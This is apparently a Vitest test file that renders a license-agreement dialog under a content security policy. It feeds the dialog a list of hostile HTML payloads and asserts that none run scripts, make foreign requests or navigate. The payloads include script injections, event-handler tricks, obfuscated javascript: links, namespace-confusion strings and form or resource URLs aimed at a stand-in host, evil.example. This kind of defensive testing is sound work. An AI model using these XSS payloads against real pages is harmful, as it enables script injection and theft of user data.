import { act } from "react";
import { createRoot } from "react-dom/client";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { agreementBody, agreementHolderName } from "../src/generated";
import { createWebUrlLauncher, isLaunchableAddress } from "../src/platform/url-launcher";
import { LicenseAgreementDialog } from "../src/shell/agreement/license-agreement-dialog";
import { builtPagePolicy, isForeign, openPolicyFrame, settle } from "./support/policy-frame";

// Rendering into the frame happens outside any testing-library container.
(globalThis as { IS_REACT_ACT_ENVIRONMENT?: boolean }).IS_REACT_ACT_ENVIRONMENT = true;

const evil = "https://evil.example";
const gif = "data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7";

/** Each payload, and the addresses its taps may hand to the launcher (none unless listed). */
const payloads: readonly (readonly [name: string, html: string, opens?: readonly string[]])[] = [
  ["script element", "<p>hi</p><script>__xss('script')</script>"],
  ["remote script", `<script src="${evil}/x.js"></script>`],
  ["picture error handler", "<img src=x onerror=\"__xss('onerror')\">"],
  ["body load handler", "<body onload=\"__xss('body')\"><p>b</p></body>"],
  ["details toggle handler", "<details open ontoggle=\"__xss('toggle')\"><summary>s</summary>t</details>"],
  ["pointer handlers", "<div onclick=\"__xss('click')\" onmouseover=\"__xss('over')\">tap me</div>"],
  ["media source error handler", "<video><source onerror=\"__xss('source')\"></video>"],
  ["autofocus handler", "<input autofocus onfocus=\"__xss('focus')\">"],
  ["marquee start handler", "<marquee onstart=\"__xss('marquee')\">m</marquee>"],
  ["javascript: link", "<a href=\"javascript:__xss('js-link')\">js</a>"],
  ["javascript: link, mixed case", "<a href=\"JaVaScRiPt:__xss('js-case')\">js</a>"],
  ["javascript: link, entity-encoded", "<a href=\"&#106;avascript:__xss('js-entity')\">js</a>"],
  ["javascript: link, tab inside", "<a href=\"java\tscript:__xss('js-tab')\">js</a>"],
  ["data: link", "<a href=\"data:text/html,<script>__xss('data-link')</script>\">data</a>"],
  ["vbscript: link", '<a href="vbscript:msgbox(1)">vb</a>'],
  ["link aimed at the top page", `<a href="${evil}/top" target="_top">top</a>`, [`${evil}/top`]],
  ["relative link", '<a href="/about">about</a>'],
  ["fragment link", '<a href="#root">up</a>'],
  [
    "image map area",
    `<img src="${gif}" usemap="#m" width="40" height="40" alt="map"><map name="m"><area shape="rect" coords="0,0,40,40" href="${evil}/area" alt="area"></map>`,
    [`${evil}/area`],
  ],
  ["javascript: area", '<map name="j"><area shape="default" href="javascript:__xss(\'area\')" alt="a"></map>'],
  ["form action", `<form action="${evil}/steal" method="post"><input name="q" value="x"><button>Send</button></form>`],
  ["button formaction", `<form id="f"></form><button form="f" formaction="${evil}/formaction">b</button>`],
  ["meta refresh", `<meta http-equiv="refresh" content="0;url=${evil}/refresh"><p>wait</p>`],
  ["base href", `<base href="${evil}/"><a href="page">relative under a foreign base</a><img src="p.png" alt="p">`],
  ["iframe srcdoc", "<iframe srcdoc=\"<script>parent.__xss('srcdoc')</script>\"></iframe>"],
  ["iframe javascript: src", "<iframe src=\"javascript:parent.__xss('frame-js')\"></iframe>"],
  ["object and embed", `<object data="${evil}/o.swf"></object><embed src="${evil}/e.swf">`],
  ["SVG load handler", '<svg onload="__xss(\'svg\')"><circle r="4"/></svg>'],
  ["SVG link", '<svg><a href="javascript:__xss(\'svg-a\')"><text y="12">svg link</text></a></svg>'],
  ["SVG animation handler", '<svg><animate onbegin="__xss(\'animate\')" attributeName="x" dur="1s"/></svg>'],
  ["SVG remote image", `<svg><image href="${evil}/svg.png" width="10" height="10"/></svg>`],
  ["MathML link", "<math href=\"javascript:__xss('math')\"><mi>x</mi></math>"],
  [
    "MathML namespace confusion",
    "<math><mtext><table><mglyph><style><img src=x onerror=\"__xss('mglyph')\"></style></mglyph></table></mtext></math>",
  ],
  ["noscript confusion", "<noscript><p title=\"</noscript><img src=x onerror=__xss('noscript')>\"></noscript>"],
  [
    "inert template",
    "<template><script>__xss('template')</script><img src=x onerror=__xss('template-img')></template>",
  ],
  ["style attribute url()", `<div style="background:url(${evil}/attr.png)">styled</div>`],
  [
    "style sheet url() and import",
    `<style>@import url(${evil}/x.css); p { background: url(${evil}/b.png) }</style><p>p</p>`,
  ],
  ["table background", `<table background="${evil}/table.png"><tr><td background="${evil}/td.png">t</td></tr></table>`],
  ["remote pixel", `<img src="${evil}/pixel.gif" width="1" height="1" alt="">`],
  ["remote srcset", `<img srcset="${evil}/a.png 1x, ${evil}/b.png 2x" alt="set">`],
  ["picture source", `<picture><source srcset="${evil}/p.webp"><img src="${gif}" alt="pic"></picture>`],
  ["video poster and source", `<video poster="${evil}/poster.jpg" src="${evil}/v.mp4" autoplay></video>`],
  ["audio and track", `<audio src="${evil}/a.mp3" autoplay><track src="${evil}/t.vtt"></audio>`],
  ["link element", `<link rel="stylesheet" href="${evil}/l.css"><link rel="prefetch" href="${evil}/pre">`],
  [
    "plain https link",
    '<p>See <a href="https://appbuilder.example/support">support</a>.</p>',
    ["https://appbuilder.example/support"],
  ],
  [
    "mail and phone links",
    '<a href="mailto:help@example.com">mail</a> <a href="tel:+15550100">call</a>',
    ["mailto:help@example.com", "tel:+15550100"],
  ],
];

/** An agreement body as the configuration holds one: standard Base64 of UTF-8. */
function agreementBodyOf(html: string): string {
  return btoa(Array.from(new TextEncoder().encode(html), (b) => String.fromCharCode(b)).join(""));
}

function dialogProps(body: string, onLinkTap: (address: string) => void) {
  return {
    holderName: agreementHolderName,
    agreementBody: body,
    onAccept: () => undefined,
    onDecline: () => undefined,
    onLinkTap,
  };
}

/** Taps every element of the rendered text, the way a curious finger would. */
function tapEverything(root: Element): void {
  for (const element of root.querySelectorAll(".html-view *")) {
    if ("click" in element && typeof element.click === "function") element.click();
    else element.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
  }
}

describe("hostile HTML in the agreement dialog, under the page's policy", () => {
  const policy = builtPagePolicy();
  const timings: number[] = [];
  let foreignRequests = 0;
  let requestsCounted = 0;
  let launched = 0;

  beforeAll(async () => {
    // One frame opened and drawn beforehand, so that no case's time holds the first start of it all.
    const warm = await openPolicyFrame(policy);
    const root = createRoot(warm.document.getElementById("root") as HTMLElement);
    await act(async () => root.render(<LicenseAgreementDialog {...dialogProps(agreementBody, () => undefined)} />));
    await settle(warm.window);
    act(() => root.unmount());
    warm.remove();
  });

  afterAll(() => {
    const slowest = Math.max(...timings);
    console.log(
      `[probe] hostile-html: ${timings.length} cases, slowest ${Math.round(slowest)} ms, ` +
        `${requestsCounted} requests counted, ${foreignRequests} to other origins, ${launched} links handed to the launcher`,
    );
  });

  it("the policy itself allows no inline code and no bare https: outside pictures and media", () => {
    expect(policy).not.toMatch(/'unsafe-(inline|eval)'/);
    expect(policy).toMatch(/connect-src 'self' https:\/\/\S+/);
  });

  // The last row is the app's own agreement, which must still read and link as written.
  const rows: [name: string, html: string, opens: readonly string[]][] = [
    ...payloads.map(([name, html, opens = []]) => [name, html, opens] as [string, string, readonly string[]]),
    ["the app's own agreement", "", ["https://appbuilder.example/support"]],
  ];

  it.each(rows)("%s", async (_name, html, opens) => {
    const frame = await openPolicyFrame(policy);
    const opened: string[] = [];
    const launcher = createWebUrlLauncher({
      open: (address?: string | URL) => {
        opened.push(String(address));
        return null;
      },
    });
    const root = createRoot(frame.document.getElementById("root") as HTMLElement);
    try {
      // A case's time: drawing the text, tapping all of it, and what both set off.
      const started = performance.now();
      await act(async () => {
        root.render(
          <LicenseAgreementDialog
            {...dialogProps(
              html === "" ? agreementBody : agreementBodyOf(html),
              (address) => void launcher.launch(address),
            )}
          />,
        );
      });
      await settle(frame.window);
      await act(async () => tapEverything(frame.document.body));
      await settle(frame.window);
      timings.push(performance.now() - started);
      const requested = frame.requests();
      requestsCounted += requested.length;
      const foreign = requested.filter(isForeign);
      foreignRequests += foreign.length;
      launched += opened.length;

      expect({
        tripped: frame.tripped,
        violations: frame.violations,
        unstoppedLinkTaps: frame.unstoppedLinkTaps,
        navigations: frame.navigations(),
        foreignRequests: foreign,
        opened,
      }).toEqual({
        tripped: [],
        violations: [],
        unstoppedLinkTaps: [],
        navigations: 0,
        foreignRequests: [],
        opened: [...opens],
      });
      expect(opened.every(isLaunchableAddress)).toBe(true);
      // Nothing left in the text could fetch from elsewhere later (a slow network, a scroll into view).
      const fetching = [
        ...frame.document.querySelectorAll(
          ".html-view [src], .html-view [srcset], .html-view [poster], .html-view [background]",
        ),
      ]
        .flatMap((el) => ["src", "srcset", "poster", "background"].map((a) => el.getAttribute(a)))
        .filter((value): value is string => value !== null && !value.startsWith("data:"));
      expect(
        fetching.filter((value) => new URL(value, frame.document.baseURI).origin !== window.location.origin),
      ).toEqual([]);
    } finally {
      act(() => root.unmount());
      frame.remove();
    }
  });
});
